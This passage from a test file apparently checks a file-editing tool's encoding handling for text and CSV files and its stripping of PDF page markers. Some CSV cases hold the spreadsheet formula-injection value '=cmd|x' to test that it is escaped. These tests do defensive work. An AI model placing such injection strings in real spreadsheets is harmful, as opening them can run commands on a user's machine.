  ['a.txt', narrow('Größe\nHöhe\n'), 'Höhe 3', narrow('Größe\nHöhe 3\n'), ''],
  ['a.csv', wide('Größe\t1\nHöhe\t2\n'), 'Höhe\t3', wide('Größe\t1\nHöhe\t3\n'), ''],
  ['a.csv', marked('Größe;1\nHöhe;2\n'), 'Höhe;3', marked('Größe;1\nHöhe;3\n'), ''],
  ['a.csv', marked('Größe;1\nHöhe;2\n'), '=cmd|x;=SUM(B1:B2)', marked("Größe;1\n'=cmd|x;=SUM(B1:B2)\n"), ''],
  ['a.csv', marked('Größe;1\n=cmd|x;2\n'), '=cmd|x;3', marked('Größe;1\n=cmd|x;3\n'), ''],
  ['a.csv', narrow('Größe;1\nHöhe;2\n'), 'Łódź;3', marked('Größe;1\nŁódź;3\n'), 'there is no “Ł”'],
])('%s of another program keeps the letters that this can read: %#', async (name, bytes, line, after, told) => {
  const file = new File([bytes], name)
  const message = await edit('Change the second line', [text(name, 'Größe', { file })], `2| ${line}`)
  expect(new Uint8Array(await made(message).arrayBuffer())).toEqual(new Uint8Array(after))
  expect(message.content).toContain(told)
  expect(message.content.includes('UTF-8')).toBe(told !== '')
})

test.each([
  ['[PDF a.pdf — pages 1-3 of 3]\n[Page 1]\n[Section: One]\nOne\n[Page 2]\ntwo', 'One\ntwo', false],
  ['[PDF a.pdf — pages 1-40 of 52]\n[Page 1]\none', 'one', true],
  ['[PDF a.pdf — pages 1-3 of 3; pages 2 could not be read]\n[Page 1]\none', 'one', true],
  ['one [Page 2]', 'one [Page 2]', false],
])('%j is read as the words of the PDF', (raw, words, partial) => {
  expect(fileEditStripPdf51(raw)).toEqual({ text: words, partial })
})
